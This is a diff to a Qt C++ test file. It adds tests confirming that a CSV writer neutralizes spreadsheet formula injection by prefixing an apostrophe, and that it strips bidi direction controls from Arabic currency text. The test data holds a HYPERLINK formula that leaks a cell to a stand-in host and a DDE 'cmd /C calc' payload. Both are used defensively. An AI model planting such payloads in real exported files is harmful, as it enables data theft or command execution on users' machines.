@@ -1,4 +1,5 @@
 #include "app/utils/xlsx_reader.h"
+#include "platform/documents/cell_text.h"
 #include "platform/documents/csv_writer.h"
 #include "platform/documents/document_output.h"
 #include "platform/documents/pdf_writer.h"
@@ -43,11 +44,11 @@ private slots:
             << true << int(CsvWriter::LineEnd::Lf) << int(CsvWriter::Quoting::Always)
             << bom
                 + "Sales,2024-01-01 to 2024-01-31\n\"a,b\",\"say "
-                  "\"\"hi\"\"\",\"=SUM(A1)\",\"\"\n\"two\nlines\",\"ج.م 1,200\",\"\",\"x\"\n";
+                  "\"\"hi\"\"\",\"'=SUM(A1)\",\"\"\n\"two\nlines\",\"ج.م 1,200\",\"\",\"x\"\n";
         QTest::newRow("no bom, minimal, CRLF")
             << false << int(CsvWriter::LineEnd::CrLf) << int(CsvWriter::Quoting::Minimal)
             << QByteArray("Sales,2024-01-01 to 2024-01-31\r\n\"a,b\",\"say "
-                          "\"\"hi\"\"\",=SUM(A1),\r\n\"two\nlines\",\"ج.م 1,200\",,x\r\n");
+                          "\"\"hi\"\"\",'=SUM(A1),\r\n\"two\nlines\",\"ج.م 1,200\",,x\r\n");
     }
     void csvBytes()
     {
@@ -62,6 +63,44 @@ private slots:
         csv.addRow(
             { QStringLiteral("two\nlines"), QStringLiteral("ج.م 1,200"), QString(), QStringLiteral("x") });
         QCOMPARE(csv.bytes(), expected);
+    }
+
+    // A text a spreadsheet would run as a formula is written as text: a guest named
+    // =HYPERLINK(...) stays a name. Numbers keep their sign; direction controls of the
+    // screens' money texts never reach a file.
+    void csvCells_data()
+    {
+        QTest::addColumn<QString>("cell");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("hyperlink formula")
+            << "=HYPERLINK(\"https://x.example/?d=\"&A1,\"click\")"
+            << "'=HYPERLINK(\"https://x.example/?d=\"&A1,\"click\")";
+        QTest::newRow("plus formula") << "+1+cmd|' /C calc'!A0" << "'+1+cmd|' /C calc'!A0";
+        QTest::newRow("minus formula") << "-2+3" << "'-2+3";
+        QTest::newRow("at function") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
+        QTest::newRow("tab first") << "\t=1" << "'\t=1";
+        QTest::newRow("carriage return first") << "\r=1" << "'\r=1";
+        QTest::newRow("formula behind an isolate") << QString(QChar(0x2066)) + "=1+1" << "'=1+1";
+        QTest::newRow("negative number") << "-1250.5" << "-1250.5";
+        QTest::newRow("signed number") << "+20" << "+20";
+        QTest::newRow("exponent") << "-1e3" << "-1e3";
+        QTest::newRow("lone minus") << "-" << "'-";
+        QTest::newRow("plain text") << "Koshary = 25" << "Koshary = 25";
+        QTest::newRow("empty") << "" << "";
+        QTest::newRow("arabic money")
+            << QString(QChar(0x2067)) + QStringLiteral("ج.م ") + QChar(0x2066) + "88,210" + QChar(0x2069)
+                + QChar(0x2069)
+            << QStringLiteral("ج.م 88,210");
+        QTest::newRow("marks") << QString(QChar(0x200E)) + "-5" + QChar(0x200F) + QChar(0x061C) << "-5";
+    }
+    void csvCells()
+    {
+        QFETCH(QString, cell);
+        QFETCH(QString, written);
+        QCOMPARE(platform::documents::csvCellText(cell), written);
+        CsvWriter csv({ false, CsvWriter::LineEnd::Lf, CsvWriter::Quoting::Minimal });
+        csv.addRow({ cell });
+        QCOMPARE(QString::fromUtf8(csv.bytes()), CsvWriter::field(written, CsvWriter::Quoting::Minimal) + "\n");
     }
 
     void csvNonBmpTextStaysUtf8()
@@ -100,6 +139,8 @@ private slots:
         book.setNumber(1, 1, 12.5);
         book.setText(1, 2, QString()); // blank
         book.setText(2, 0, QStringLiteral("=1+1")); // a text, not a formula
+        book.setText(2, 1, QChar(0x2067) + QStringLiteral("ج.م ") + QChar(0x2066) + "88,210" + QChar(0x2069)
+                + QChar(0x2069));
         const QByteArray bytes = book.finish();
         QString error;
         const auto rows = app::readXlsxFirstSheet(bytes, &error);
@@ -115,6 +156,7 @@ private slots:
         QVERIFY(rows[1].size() < 3 || rows[1][2].kind == app::XlsxCell::Kind::Empty);
         QCOMPARE(rows[2][0].kind, app::XlsxCell::Kind::Text);
         QCOMPARE(rows[2][0].text, QStringLiteral("=1+1"));
+        QCOMPARE(rows[2][1].text, QStringLiteral("ج.م 88,210")); // no direction controls
     }
 
     void xlsxRefusesGoingBackAndWritingAfterFinish()
